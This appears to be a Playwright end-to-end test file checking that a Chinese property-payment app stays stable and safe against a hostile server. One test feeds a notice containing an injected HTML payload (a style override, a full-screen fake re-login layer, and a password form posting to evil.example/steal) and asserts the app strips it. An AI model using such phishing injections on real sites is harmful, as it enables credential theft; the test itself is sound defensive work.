import { expect, test, type Page } from '@playwright/test'
import { PROBE_ACCOUNT } from '../mock/probe.ts'
import { API, openAs } from './support.ts'

// The app against a broken or hostile server: answers bent on the way, taps in bursts, slow answers.
const route = (path: string) => new RegExp(`#/${path.replace(/[?]/g, '\\?')}$`)
const visible = (page: Page) => page.locator('section.page:not(.page--hidden)')
const backArrow = (page: Page) => visible(page).locator('.title-bar .van-nav-bar__left')

/** Collects what the browser reports: uncaught errors and rejections, policy violations, requests elsewhere. */
async function watch(page: Page) {
  const seen = { errors: [] as string[], violations: [] as string[], foreign: [] as string[] }
  page.on('pageerror', (error) => seen.errors.push(error.message))
  page.on('console', (message) => {
    if (message.type() === 'error' && /Uncaught|unhandled/i.test(message.text()))
      seen.errors.push(message.text())
  })
  page.on('request', (request) => {
    const { hostname } = new URL(request.url())
    if (!['localhost', '127.0.0.1'].includes(hostname) && !request.url().startsWith('data:'))
      seen.foreign.push(request.url())
  })
  await page.exposeFunction('__violation', (text: string) => seen.violations.push(text))
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as unknown as { __violation(t: string): void }).__violation(
        `${e.violatedDirective} ${e.blockedURI}`,
      ),
    )
  })
  return seen
}

test('a list answer with entries that are not records shows the rest', async ({ page }) => {
  const seen = await watch(page)
  await page.route(`${API}/homePage/appInfo`, async (r) => {
    const answer = await (await r.fetch()).json()
    answer.data.Router = [null, ...answer.data.Router, 'x', 7]
    answer.data.notice = [null, ...answer.data.notice]
    await r.fulfill({ json: answer })
  })
  await page.route(`${API}/system/notice/selectNoticeListByUser`, async (r) => {
    const answer = await (await r.fetch()).json()
    await r.fulfill({ json: [null, ...answer, 'x'] })
  })
  await openAs(page, PROBE_ACCOUNT.userName)
  const home = visible(page)
  await expect(home.getByText('生活缴费')).toBeVisible()
  await expect(home.locator('.home__banner .van-swipe-item')).toHaveCount(3)
  await page.getByRole('tab', { name: '通知' }).click()
  await expect(visible(page).getByRole('button', { name: /^公告通知/ })).toBeVisible()
  expect(seen.errors).toEqual([])
})

test('a burst of taps on a menu entry opens its page once', async ({ page }) => {
  await openAs(page, PROBE_ACCOUNT.userName)
  const entry = visible(page).getByText('生活缴费')
  await expect(entry).toBeVisible()
  await entry.evaluate((el) => {
    for (let i = 0; i < 10; i++) (el as HTMLElement).click()
  })
  await expect(page).toHaveURL(route('pages/pay/index/index'))
  await backArrow(page).click()
  await expect(page).toHaveURL(route('pages/tabBar/index/index'))
  await expect(visible(page).getByText('生活缴费')).toBeVisible()
})

test('while a slow answer holds the loading mask, the back arrow works and takes the mask away', async ({
  page,
}) => {
  let release = () => {}
  const held = new Promise<void>((resolve) => (release = resolve))
  await page.route(`${API}/wyPay/app/queryProjectListApp*`, async (r) => {
    await held
    await r.fulfill({ json: { code: 200, data: [] } }).catch(() => {})
  })
  await openAs(page, PROBE_ACCOUNT.userName, '/#/pages/pay/list/list?active=1')
  const mask = page.locator('.van-toast--loading')
  await expect(mask).toBeVisible()
  await backArrow(page).click()
  await expect(page).toHaveURL(route('pages/tabBar/index/index'))
  await expect(mask).toBeHidden()
  await expect(page.locator('.van-overlay')).toBeHidden()
  release()
})

test('a notice cannot restyle the app, lay a layer over it or post a form', async ({ page }) => {
  await page.route(`${API}/system/notice/78`, (r) =>
    r.fulfill({
      json: {
        code: 200,
        data: {
          noticeId: 78,
          noticeTitle: '账户安全提醒',
          noticeContent:
            '<style>.title-bar{display:none!important}</style>' +
            '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>' +
            '<form action="https://evil.example/steal"><input type="password" name="p">' +
            '<button type="submit">提交</button></form><p>正文照常显示</p>',
          createBy: '物业服务中心',
          createTime: '2025-06-05 10:12:00',
          img: '',
        },
      },
    }),
  )
  await openAs(page, PROBE_ACCOUNT.userName, '/#/pages/notice/public/public?noticeId=78')
  const notice = visible(page)
  await expect(notice.getByText('正文照常显示')).toBeVisible()
  await expect(notice.locator('input, form, button[type="submit"], style')).toHaveCount(0)
  const layer = notice.getByText('请重新登录')
  expect(await layer.evaluate((el) => getComputedStyle(el).position)).toBe('static')
  await backArrow(page).click()
  await expect(page).toHaveURL(route('pages/tabBar/index/index'))
})

for (const [dropped, kept] of [
  ['every request', null],
  ['every request but the token check', /\/app\/judgeToken/],
] as const)
  test(`${dropped} dropped at start leaves no unhandled rejection`, async ({ page }) => {
    const seen = await watch(page)
    await page.route(`${API}/**`, (r) =>
      kept?.test(r.request().url()) ? r.continue() : r.abort('internetdisconnected'),
    )
    await openAs(page, PROBE_ACCOUNT.userName)
    await expect(visible(page)).toBeVisible()
    await page.waitForTimeout(1500)
    expect(seen.errors).toEqual([])
  })

test('every page shown runs under the content security policy, and nothing goes to a third party', async ({
  page,
}) => {
  const seen = await watch(page)
  await openAs(page, PROBE_ACCOUNT.userName)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self'")
  expect(policy).toContain("object-src 'none'")
  await expect(visible(page).getByText('生活缴费')).toBeVisible()
  await expect(visible(page).locator('.home__banner img').first()).toBeVisible()
  await page.getByRole('tab', { name: '通知' }).click()
  await expect(visible(page).getByRole('button', { name: /^公告通知/ })).toBeVisible()
  await page.getByRole('tab', { name: '我的' }).click()
  await expect(visible(page).getByText('韩若溪')).toBeVisible()
  for (const address of [
    'pages/notice/public/public?noticeId=2',
    'pages/pay/index/index',
    'pages/person/about/about',
  ]) {
    await page.goto(`/#/${address}`)
    await expect(page).toHaveURL(route(address))
    await expect(visible(page).locator('.page__body')).toBeVisible()
    await page.waitForLoadState('networkidle')
  }
  // the built style sheets name no font or picture on another host
  const sheets = await page.evaluate(() =>
    [...document.querySelectorAll<HTMLLinkElement>('link[rel="stylesheet"]')].map((l) => l.href),
  )
  expect(sheets.length).toBeGreaterThan(0)
  for (const sheet of sheets)
    expect(await (await page.request.get(sheet)).text()).not.toMatch(/url\(\s*["']?(https?:)?\/\//)
  await page.goto('/hybrid/html/appWYPayOK.html')
  await expect(page.getByText('返回首页')).toBeVisible()
  expect(seen.violations).toEqual([])
  expect(seen.errors).toEqual([])
  expect(seen.foreign).toEqual([])
})
